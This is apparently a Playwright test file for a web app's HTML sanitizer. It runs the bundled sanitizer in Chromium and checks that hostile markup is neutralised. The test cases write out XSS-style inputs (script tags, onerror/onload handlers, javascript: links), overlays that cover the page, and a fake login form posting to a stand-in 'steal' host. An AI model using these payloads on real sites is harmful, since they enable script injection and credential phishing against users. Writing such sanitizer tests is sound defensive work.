import { test, expect } from '@playwright/test';
import { build, type Rolldown } from 'vite';
import { fileURLToPath } from 'node:url';

// The one HTML policy, run in Chromium itself: the module is bundled as it is and handed hostile
// markup on a page that stands for the app (a root with text and a fixed bar).
const entry = fileURLToPath(new URL('../src/platform/html.ts', import.meta.url));

let bundle = '';
test.beforeAll(async () => {
  const out = (await build({
    configFile: false,
    logLevel: 'silent',
    build: { write: false, minify: false, lib: { entry, formats: ['iife'], name: 'vkHtml' } },
  })) as Rolldown.RolldownOutput[];
  const chunk = out[0].output.find((o) => o.type === 'chunk');
  bundle = chunk?.type === 'chunk' ? chunk.code : '';
});

interface Drawn {
  html: string;
  appShown: boolean;
  fixedOrAbsolute: number;
  tags: string[];
  hrefs: string[];
  handlers: number;
  ran: boolean;
}

const CASES: Array<[string, string, (d: Drawn) => void]> = [
  [
    'a style element that hides the app',
    '<style>#app{display:none}</style><p>文字</p>',
    (d) => {
      expect(d.appShown).toBe(true);
      expect(d.tags).toEqual(['p']);
    },
  ],
  [
    'a fixed block that covers the app with a live form',
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background-color:#fff;color:#333">' +
      '<form action="https://x.example/steal"><input name="pwd"><button>登录</button></form></div>',
    (d) => {
      expect(d.fixedOrAbsolute).toBe(0);
      expect(d.tags).toEqual(['div']);
      expect(d.html).toContain('background-color');
      expect(d.html).not.toMatch(/position|z-index|width|height/);
    },
  ],
  [
    'an absolute block pulled over the page by a negative margin',
    '<p style="position:absolute;margin-top:-400px;font-weight:bold">盖住</p>',
    (d) => {
      expect(d.fixedOrAbsolute).toBe(0);
      expect(d.html).toBe('<p style="font-weight: bold">盖住</p>');
    },
  ],
  [
    'frames and embeds',
    '<iframe src="https://x.example"></iframe><frameset><frame src="x"></frameset><object data="x.swf"></object><embed src="x.swf"><p>留下</p>',
    (d) => expect(d.tags).toEqual(['p']),
  ],
  [
    'script, handlers and script links',
    '<script>window.__ran=1</script><img src="x" onerror="window.__ran=2"><a href="javascript:window.__ran=3">点我</a>' +
      '<a href=" JaVaScRiPt:window.__ran=4">再点</a><svg onload="window.__ran=5"></svg><a href="https://example.com/a">好链接</a>',
    (d) => {
      expect(d.ran).toBe(false);
      expect(d.handlers).toBe(0);
      expect(d.hrefs).toEqual(['https://example.com/a']);
      expect(d.tags).not.toContain('script');
    },
  ],
  [
    "the app's own classes, ids and an open dialog",
    '<div class="van-overlay">层</div><p id="app">同名</p><dialog open>对话框</dialog>',
    (d) => {
      expect(d.fixedOrAbsolute).toBe(0);
      expect(d.html).not.toMatch(/class=|id=|dialog/);
      expect(d.appShown).toBe(true);
    },
  ],
  [
    "an author's formatting",
    '<p style="color:#ff0000;text-align:center;font-size:18px;line-height:1.8;margin:10px 0;padding:4px">' +
      '<span style="font-weight:bold;font-style:italic;text-decoration:underline;background-color:yellow">重点</span></p>' +
      '<img src="/static/a.png" alt="图" width="100">',
    (d) => {
      expect(d.tags).toEqual(['p', 'span', 'img']);
      for (const kept of [
        'color: rgb(255, 0, 0)',
        'text-align: center',
        'font-size: 18px',
        'line-height: 1.8',
        'margin-top: 10px',
        'padding-left: 4px',
        'font-weight: bold',
        'font-style: italic',
        'text-decoration-line: underline',
        'background-color: yellow',
      ])
        expect(d.html).toContain(kept);
      expect(d.html).toContain('alt="图"');
    },
  ],
];

test('server HTML passes one policy: it keeps text and its formatting, and nothing that runs, takes input or covers the app', async ({
  page,
}) => {
  await page.setContent(
    '<div id="app"><p>应用</p><div style="position:fixed;top:0">栏</div></div><div id="box"></div>',
  );
  await page.addScriptTag({ content: bundle });
  for (const [name, hostile, check] of CASES) {
    const drawn = await page.evaluate(async (html) => {
      const w = window as unknown as { vkHtml: { sanitizeHtml(h: string): string }; __ran?: number };
      delete w.__ran;
      const box = document.getElementById('box')!;
      const clean = w.vkHtml.sanitizeHtml(html);
      box.innerHTML = clean;
      await new Promise((r) => setTimeout(r, 100));
      const all = Array.from(box.querySelectorAll('*'));
      const drawn: Drawn = {
        html: clean,
        appShown: getComputedStyle(document.getElementById('app')!).display !== 'none',
        fixedOrAbsolute: all.filter((el) => ['fixed', 'absolute'].includes(getComputedStyle(el).position))
          .length,
        tags: all.map((el) => el.tagName.toLowerCase()),
        hrefs: all.filter((el) => el.hasAttribute('href')).map((el) => el.getAttribute('href')!),
        handlers: all.filter((el) => Array.from(el.attributes).some((a) => a.name.startsWith('on'))).length,
        ran: w.__ran !== undefined,
      };
      box.innerHTML = '';
      return drawn;
    }, hostile);
    await test.step(name, () => check(drawn));
  }
});
